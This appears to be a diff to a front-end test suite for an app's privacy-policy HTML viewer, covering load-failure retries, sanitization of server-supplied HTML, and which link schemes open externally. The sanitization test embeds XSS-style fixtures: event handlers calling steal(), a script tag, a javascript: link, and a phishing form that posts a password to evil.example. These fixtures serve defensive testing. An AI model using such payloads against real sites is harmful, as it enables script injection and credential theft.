@@ -76,49 +76,79 @@ describe('HtmlViewerScreen', () => {
     expect(spinner()).toBeNull();
   });
 
-  it('keeps the spinner after a failed load, with the server message', async () => {
+  it.each([
+    [
+      'a server error',
+      () => HttpResponse.json({ errors: [{ code: 'policy', message: 'Server error' }] }, { status: 500 }),
+    ],
+    ['a connection failure', () => HttpResponse.error()],
+  ])('shows the failure with a retry after %s, and loads again on retry', async (_, fail) => {
+    sandboxServer.use(http.get(api('/privacy-policy'), fail, { once: true }));
+    open(true);
+    const failure = await screen.findByTestId('html-failure');
+    expect(failure).toHaveTextContent(tr('page_could_not_be_loaded'));
+    expect(spinner()).toBeNull();
+    expect(registry.find(HtmlController).htmlText).toBeUndefined();
+
+    fireEvent.click(screen.getByRole('button', { name: tr('try_again') }));
+    expect(spinner()).toBeInTheDocument();
+    expect(screen.queryByTestId('html-failure')).toBeNull();
+    await screen.findByText(/পেলান্তা \(/);
+  });
+
+  it('tells the server message when a load fails', async () => {
     answer('/privacy-policy', { errors: [{ code: 'policy', message: 'Server error' }] }, { status: 500 });
     open(true);
     await waitFor(() => expect(currentSnackBar()?.message).toBe('Server error'));
-    expect(spinner()).toBeInTheDocument();
-    expect(registry.find(HtmlController).htmlText).toBeUndefined();
+    await screen.findByTestId('html-failure');
   });
 
-  it('removes scripts, handlers and unsafe links from the server text', async () => {
+  it('removes scripts, handlers, forms, styles and unsafe links from the server text', async () => {
     answer(
       '/privacy-policy',
-      '<p id="p" onclick="steal()">নীতি</p><script>window.hacked = 1</script><img src="x" onerror="steal()"><a id="j" href="javascript:steal()">লিংক</a>',
+      '<p id="p" onclick="steal()" style="position:fixed;inset:0">নীতি</p><script>window.hacked = 1</script>' +
+        '<img src="x" onerror="steal()"><a id="j" href="javascript:steal()">লিংক</a>' +
+        '<style>body{display:none}</style>' +
+        '<form action="https://evil.example/login"><input name="password"><textarea></textarea>' +
+        '<select name="s"></select><button type="submit">পাঠান</button></form>',
     );
     open(true);
     await screen.findByText('নীতি');
     const html = text()!;
-    expect(html.querySelector('script')).toBeNull();
+    expect(html.querySelector('script, style, form, input, textarea, select, button')).toBeNull();
+    expect(html.querySelector('[style]')).toBeNull();
     expect(html.querySelector('#p')).not.toHaveAttribute('onclick');
     expect(html.querySelector('img')).not.toHaveAttribute('onerror');
     expect(html.querySelector('#j')).not.toHaveAttribute('href');
     expect((window as { hacked?: number }).hacked).toBeUndefined();
   });
 
-  it('opens web and e-mail links outside the app and refuses other kinds', async () => {
+  it('opens web, e-mail and phone links outside the app and refuses other kinds', async () => {
     answer(
       '/privacy-policy',
-      '<a href="mailto:privacy@pelanta.com.bd">ই-মেইল</a> <a href="https://pelanta.com.bd/privacy-policy">ওয়েবসাইট</a> <a href="sms:+8801711223344">এসএমএস</a>',
+      '<a href="mailto:privacy@pelanta.com.bd">ই-মেইল</a> <a href="https://pelanta.com.bd/privacy-policy">ওয়েবসাইট</a> ' +
+        '<a href="http://old.pelanta.com.bd">পুরনো সাইট</a> <a href="tel:+8801711223344">ফোন</a> ' +
+        '<a href="ftp://pelanta.com.bd/policy.pdf">ফাইল</a> <a href="/about">সম্পর্কে</a>',
     );
     open(true);
-    fireEvent.click(await screen.findByText('ই-মেইল'));
-    fireEvent.click(screen.getByText('ওয়েবসাইট'));
+    for (const name of ['ই-মেইল', 'ওয়েবসাইট', 'পুরনো সাইট', 'ফোন'])
+      fireEvent.click(await screen.findByText(name));
     await waitFor(() =>
       expect(app.links.opened).toEqual([
         'mailto:privacy@pelanta.com.bd',
         'https://pelanta.com.bd/privacy-policy',
+        'http://old.pelanta.com.bd',
+        'tel:+8801711223344',
       ]),
     );
 
-    fireEvent.click(screen.getByText('এসএমএস'));
+    fireEvent.click(screen.getByText('ফাইল'));
     await waitFor(() =>
-      expect(currentSnackBar()?.message).toBe(`${tr('can_not_launch')} sms:+8801711223344`),
+      expect(currentSnackBar()?.message).toBe(`${tr('can_not_launch')} ftp://pelanta.com.bd/policy.pdf`),
     );
-    expect(app.links.opened).toHaveLength(2);
+    fireEvent.click(screen.getByText('সম্পর্কে'));
+    await waitFor(() => expect(app.links.refused).toEqual(['ftp://pelanta.com.bd/policy.pdf', '/about']));
+    expect(app.links.opened).toHaveLength(4);
   });
 
   it('shows the spinner, never the previous text, when the terms open after the privacy policy', async () => {
